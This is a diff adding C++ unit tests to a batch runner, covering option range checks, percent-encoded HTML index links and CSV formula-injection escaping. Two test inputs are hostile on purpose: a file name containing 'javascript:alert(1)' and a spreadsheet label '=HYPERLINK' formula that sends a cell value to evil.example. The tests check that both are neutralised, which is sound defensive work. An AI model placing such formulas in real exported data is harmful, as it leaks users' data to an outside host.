@@ -3,12 +3,17 @@
 // same output whatever the number of jobs.
 #include <gtest/gtest.h>
 
+#include <regex>
+#include <set>
+
 #include "analysis/loaded_project.h"
 #include "batch_fixture.h"
 #include "files/project_store.h"
 
 namespace quorvex::batch {
 namespace {
+
+namespace fs = std::filesystem;
 
 using testing::allSamples;
 using testing::fileContents;
@@ -149,6 +154,19 @@ TEST(BatchRun, UsageErrorsHelpAndVersion)
         {{"--risk", "10", "--vary", "margin=uni:0,1", "X.DTA"}, 2, "no factor 'margin'"},
         {{"--risk", "10", "--vary", "price=norm:1", "X.DTA"}, 2, "norm takes 2 numbers"},
         {{"--risk", "10", "--correlate", "price,units=1.5", "X.DTA"}, 2, "between -1 and 1"},
+        // Sizes beyond what a run can hold, and settings that would be taken silently.
+        {{"-j", "100000", "X.DTA"}, 2, "not in range 1 to 1024"},
+        {{"-j", "30000", "X.DTA"}, 2, "not in range 1 to 1024"},
+        {{"--risk", "18446744073709551615", "X.DTA"}, 2, "not in range 1 to 10000000"},
+        {{"--risk", "18446744073709551616", "X.DTA"}, 2, "--risk"},
+        {{"--risk", "10000000000", "X.DTA"}, 2, "not in range 1 to 10000000"},
+        {{"--risk", "10", "--hurdle", "nan", "X.DTA"}, 2, "--hurdle: not a finite number"},
+        {{"--risk", "10", "--seed", "-1", "X.DTA"}, 2, "--seed: '-1' is not a whole number"},
+        {{"--risk", "10", "--seed", "18446744073709551616", "X.DTA"}, 2, "--seed"},
+        {{"--risk", "10", "--vary", "units=uni:0.9,1", "--vary", "units=uni:1,1.1", "X.DTA"}, 2, "varied once only"},
+        {{"--risk", "10", "--correlate", "price,units=0.5", "--correlate", "units,price=-0.5", "X.DTA"},
+         2,
+         "correlated once only"},
     };
     for (const UsageCase& usage : cases) {
         const testing::BatchResult result = runBatchWith(usage.arguments);
@@ -159,6 +177,68 @@ TEST(BatchRun, UsageErrorsHelpAndVersion)
             EXPECT_NE(result.err.find("usage: "), std::string::npos) << result.err;
         }
     }
+}
+
+TEST(BatchRun, EveryProjectHasItsOwnPageAndReportsAndTheLinksAreRelativePaths)
+{
+    testing::TestFileSystem folder;
+    fs::create_directories(folder.folder() / "sub");
+    const std::string fleet = fileContents(samplePath("FLEET.DTA"));
+    std::vector<std::string> files;
+    for (const char* name : {"A.DTA", "sub/A.DTA", "A-2.DTA", "index.DTA", "javascript:alert(1);window.DTA", "a#b.DTA",
+                             "100%.DTA"}) {
+        folder.put(name, fleet);
+        files.push_back((folder.folder() / name).string());
+    }
+    const fs::path html = folder.folder() / "html";
+    const fs::path reports = folder.folder() / "reports";
+    fs::create_directory(reports);
+    std::vector<std::string> arguments = {"--html", html.string(), "--report", "pagewise", "--out", reports.string()};
+    arguments.insert(arguments.end(), files.begin(), files.end());
+    ASSERT_EQ(runBatchWith(arguments).status, 0);
+
+    // Each link of the index is "./" and a percent-encoded name, and opens its own file's page.
+    const std::string index = fileContents(html / "index.html");
+    const std::regex link("<a href=\"([^\"]*)\">([^<]*)</a>");
+    std::set<std::string> pages;
+    for (auto match = std::sregex_iterator(index.begin(), index.end(), link); match != std::sregex_iterator(); ++match) {
+        const std::string href = (*match)[1];
+        ASSERT_TRUE(href.starts_with("./")) << href;
+        ASSERT_EQ(href.find_first_not_of("./-_~%0123456789ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz"),
+                  std::string::npos)
+            << href;
+        std::string name;
+        for (std::size_t i = 2; i < href.size(); ++i) {
+            if (href[i] != '%') {
+                name += href[i];
+                continue;
+            }
+            name += static_cast<char>(std::stoi(href.substr(i + 1, 2), nullptr, 16));
+            i += 2;
+        }
+        EXPECT_NE(fileContents(html / name).find((*match)[2].str()), std::string::npos) << name;
+        pages.insert(name);
+    }
+    EXPECT_EQ(pages.size(), files.size());
+    EXPECT_FALSE(pages.contains("index.html"));
+    EXPECT_EQ(std::distance(fs::directory_iterator(reports), fs::directory_iterator()),
+              static_cast<std::ptrdiff_t>(files.size()));
+}
+
+TEST(BatchRun, TextCellsOfTheCsvThatReadAsFormulasAreText)
+{
+    testing::TestFileSystem folder;
+    model::Project project = analysis::loadProject(samplePath("FLEET.DTA"));
+    project.lineLabels[2] = "=HYPERLINK(\"http://evil.example/?\"&D3)";
+    files::saveProjectPath((folder.folder() / "LABEL.DTA").string(), folder, project);
+    const fs::path csv = folder.folder() / "csv";
+    ASSERT_EQ(runBatchWith({"--csv", csv.string(), (folder.folder() / "LABEL.DTA").string()}).status, 0);
+    const std::string rows = fileContents(csv / "periods.csv");
+    EXPECT_NE(rows.find(",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&D3)\","), std::string::npos);
+    EXPECT_EQ(rows.find(",=HYPERLINK"), std::string::npos);
+    EXPECT_EQ(rows.find(",\"=HYPERLINK"), std::string::npos);
+    EXPECT_NE(rows.find(",-"), std::string::npos) << "a negative figure stays a number";
+    EXPECT_EQ(rows.find(",'-"), std::string::npos);
 }
 
 TEST(BatchRun, AProgressBarOnATerminalOnlyForMoreThanAFewProjects)
